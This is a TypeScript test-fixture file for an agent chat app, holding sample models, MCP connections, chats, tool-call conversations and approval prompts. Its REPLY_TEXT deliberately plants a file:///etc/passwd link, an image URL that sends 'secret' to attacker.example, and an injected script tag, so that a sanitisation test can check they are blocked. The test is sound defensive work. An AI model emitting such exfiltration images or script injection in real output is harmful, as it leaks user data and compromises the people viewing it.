/** Records Agent Studio's screens are drawn from: models, connections, chats and replies. */
import type { AccountState, ModelInfo } from '../src/shared/account.js';
import type { AgentMessage, AgentState } from '../src/shared/agent.js';
import type { ChatSummary } from '../src/shared/chats.js';
import { type ConnectionConfig, newConnection } from '../src/shared/connections.js';

/**
 * The stage test leans on this list's exact contents: its model dialog expects nine models in all,
 * two of them matching "google", and just one of those two with supportsReasoning set. Adding,
 * removing or renaming an entry can change those numbers. Costs run from 1 to 60 credits, so cheap
 * and dear models both get drawn.
 */
export const MODELS: ModelInfo[] = [
  {
    id: 'anthropic/claude-haiku-4.5',
    label: 'Claude Haiku 4.5',
    vendor: 'Anthropic',
    creditCost: 2,
    supportsReasoning: false,
  },
  {
    id: 'anthropic/claude-sonnet-4.5',
    label: 'Claude Sonnet 4.5',
    vendor: 'Anthropic',
    creditCost: 6,
    supportsReasoning: true,
  },
  {
    id: 'openai/gpt-5',
    label: 'GPT-5',
    vendor: 'OpenAI',
    creditCost: 8,
    supportsReasoning: true,
    note: 'OpenAI’s flagship',
  },
  {
    id: 'google/gemini-2.5-pro',
    label: 'Gemini 2.5 Pro',
    vendor: 'Google',
    creditCost: 5,
    supportsReasoning: true,
  },
  {
    id: 'google/gemini-2.5-flash',
    label: 'Gemini 2.5 Flash',
    vendor: 'Google',
    creditCost: 1,
    supportsReasoning: false,
  },
  {
    id: 'deepseek/deepseek-v3',
    label: 'DeepSeek V3',
    vendor: 'DeepSeek',
    creditCost: 1,
    supportsReasoning: false,
  },
  { id: 'x-ai/grok-4', label: 'Grok 4', vendor: 'xAI', creditCost: 20, supportsReasoning: true },
  {
    id: 'anthropic/claude-opus-4.1',
    label: 'Claude Opus 4.1',
    vendor: 'Anthropic',
    creditCost: 60,
    supportsReasoning: true,
  },
  { id: 'acme/x', label: 'Acme X', vendor: 'Acme', creditCost: 4, supportsReasoning: false },
];

/**
 * Only the balance varies between callers. The default of 120 covers any single creditCost in
 * MODELS, while the credits screen passes 1, which is below the 2 that the ticked model costs. The
 * models array is shared by reference, so a change made through one account would show in all of
 * them.
 */
export function readyAccount(balance = 120): AccountState {
  return { status: 'ready', info: { orgName: 'Acme Labs', balance, maxSteps: 10, models: MODELS } };
}

/**
 * The ids tie the fixtures together: chat() puts c-everything in its connectionIds, and agent()
 * lists c-everything as connected and c-broken as failed. Rename an id here and those references,
 * as well as the test's own preferences, must follow.
 */
export const CONNECTIONS: ConnectionConfig[] = [
  newConnection({
    id: 'c-everything',
    name: 'Everything',
    transport: 'stdio',
    command: 'npx',
    args: '-y @modelcontextprotocol/server-everything',
  }),
  newConnection({
    id: 'c-docs',
    name: 'Docs search',
    transport: 'http',
    url: 'https://docs.example.com/mcp',
  }),
  newConnection({
    id: 'c-broken',
    name: 'Broken server',
    transport: 'stdio',
    command: 'node',
    args: 'missing.js',
  }),
];

/**
 * Read once when the module loads, so all the chat times below share one base. Using the real
 * clock keeps each chat's age the same on whatever day the tests run.
 */
const NOW = Date.now();

/**
 * The intersection type makes id and title compulsory while every other field stays optional.
 */
export function chat(partial: Partial<ChatSummary> & { id: string; title: string }): ChatSummary {
  // The partial is spread last, so whatever the caller gives wins over these defaults. Times are
  // in milliseconds: created one hour ago, updated two minutes ago.
  return {
    modelId: 'anthropic/claude-haiku-4.5',
    connectionIds: ['c-everything'],
    createdAt: NOW - 3_600_000,
    updatedAt: NOW - 120_000,
    messageCount: 4,
    creditsUsed: 4,
    synced: false,
    syncState: 'off',
    ...partial,
  };
}

/**
 * Shared by the first entry of CHATS and by agent(), so that the open conversation is also a row
 * in the chat list.
 */
export const CHAT_ID = '5f0c6a4e-3b1d-4c8e-9a7f-2d6b8e1c4a90';

/**
 * One chat for each sync outcome: synced, failed with an error text, and off by default. The last
 * updates lie 2 minutes, 26 hours and 9 days back, newest first. The last chat has no messages.
 * The test copies the first entry and turns its sync off, so the long title there is used in
 * several screens.
 */
export const CHATS: ChatSummary[] = [
  chat({
    id: CHAT_ID,
    title: 'What tools do you have, and what does each one do?',
    synced: true,
    syncState: 'synced',
  }),
  chat({
    id: '0d6e1f2a-8b3c-4d5e-9f60-718293a4b5c6',
    title: 'Summarise the resources of the docs server and compare their sizes in a table',
    updatedAt: NOW - 26 * 3_600_000,
    messageCount: 8,
    synced: true,
    syncState: 'error',
    syncError: 'The service is unreachable.',
  }),
  chat({
    id: '9a8b7c6d-5e4f-4a3b-8c2d-1e0f9a8b7c6d',
    title: 'New chat',
    modelId: '',
    updatedAt: NOW - 9 * 86_400_000,
    messageCount: 0,
  }),
];

/**
 * Mixes ordinary Markdown with planted content: a file link, two remote images, a script and a raw
 * image tag. The rendering test clicks both links by their text and expects one opened address, no
 * images and no pwned flag, so link texts and the https address must stay in step with it. The
 * empty entries become blank lines, which end the list before the table and the table before the
 * paragraph.
 */
export const REPLY_TEXT = [
  '**Tools:** the server offers these:',
  '1. `echo` — returns what you send',
  '2. `add` — adds two numbers',
  '',
  '| Tool | Read-only |',
  '|---|---|',
  '| echo | yes |',
  '| add | yes |',
  '',
  'See [the docs](https://modelcontextprotocol.io) or [a local file](file:///etc/passwd).',
  '![tracking pixel](https://attacker.example/p.png?d=secret) and ![](https://x.example/a.png)',
  '<script>window.pwned = true</script><img src="https://attacker.example/raw.png">',
  '- [x] listed tools',
  '- [ ] ~~called them all~~',
].join('\n');

/**
 * Builds new arrays and objects on each call, so a caller may push onto the result without
 * touching anyone else's messages. The three tool calls end differently: t1 succeeds, t2 has
 * output but that output reports isError, and t3 carries an errorText with no output.
 */
export function conversation(): AgentMessage[] {
  return [
    {
      id: 'm1',
      role: 'user',
      parts: [{ type: 'text', text: 'What tools do you have?\nPlease list them.' }],
    },
    {
      id: 'm2',
      role: 'assistant',
      metadata: { modelId: 'anthropic/claude-haiku-4.5' },
      parts: [
        { type: 'reasoning', text: 'The user wants the list of tools.\nI will call echo first.' },
        {
          type: 'dynamic-tool',
          toolCallId: 't1',
          toolName: 'everything__echo',
          state: 'output-available',
          input: { message: 'hi' },
          output: '{"content":[{"type":"text","text":"Echo: hi"}]}',
        },
        {
          type: 'dynamic-tool',
          toolCallId: 't2',
          toolName: 'everything__fail',
          state: 'output-available',
          input: {},
          output: '{"isError":true,"content":[{"type":"text","text":"boom"}]}',
        },
        {
          type: 'dynamic-tool',
          toolCallId: 't3',
          toolName: 'everything__slow',
          state: 'output-error',
          input: {},
          errorText: 'Stopped before this tool finished.',
        },
        { type: 'text', text: REPLY_TEXT },
      ],
    },
  ];
}

export function agent(partial: Partial<AgentState> = {}): AgentState {
  return {
    progress: {},
    durations: {},
    chatId: CHAT_ID,
    messages: conversation(),
    status: 'idle',
    error: null,
    creditsUsed: 4,
    servers: [
      { id: 'c-everything', name: 'Everything', state: 'connected', toolCount: 11 },
      {
        id: 'c-broken',
        name: 'Broken server',
        state: 'failed',
        toolCount: 0,
        error: 'spawn node missing.js ENOENT',
      },
    ],
    toolNames: {
      everything__echo: { server: 'Everything', tool: 'echo' },
      everything__fail: { server: 'Everything', tool: 'fail' },
      everything__slow: { server: 'Everything', tool: 'slow' },
      everything__delete: { server: 'Everything', tool: 'delete_file' },
      everything__write: { server: 'Everything', tool: 'write_note' },
    },
    approvals: [],
    ...partial,
  };
}

/** A reply waiting on two approvals at once. */
export function awaiting(): AgentState {
  // Starts from a fresh copy, so the two pushes below stay out of later conversation() results.
  const messages = conversation();
  messages.push({
    id: 'm3',
    role: 'user',
    parts: [{ type: 'text', text: 'Delete the note and write a new one.' }],
  });
  // Both calls have input but no output yet, which is what leaves them pending. Their ids, a1 and
  // a2, must match the approvals returned below.
  messages.push({
    id: 'm4',
    role: 'assistant',
    metadata: { modelId: 'anthropic/claude-haiku-4.5' },
    parts: [
      {
        type: 'dynamic-tool',
        toolCallId: 'a1',
        toolName: 'everything__delete',
        state: 'input-available',
        input: { path: '/notes/old.md' },
      },
      {
        type: 'dynamic-tool',
        toolCallId: 'a2',
        toolName: 'everything__write',
        state: 'input-available',
        input: { path: '/notes/new.md', text: 'hello' },
      },
    ],
  });
  // Each approval points at its pending call through toolCallId and repeats that call's input. The
  // two reasons differ so that both are drawn on one screen.
  return agent({
    messages,
    status: 'awaiting-approval',
    approvals: [
      {
        toolCallId: 'a1',
        toolKey: 'everything__delete',
        server: 'Everything',
        tool: 'delete_file',
        input: { path: '/notes/old.md' },
        reason: 'destructive',
      },
      {
        toolCallId: 'a2',
        toolKey: 'everything__write',
        server: 'Everything',
        tool: 'write_note',
        input: { path: '/notes/new.md', text: 'hello' },
        reason: 'not-read-only',
      },
    ],
  });
}
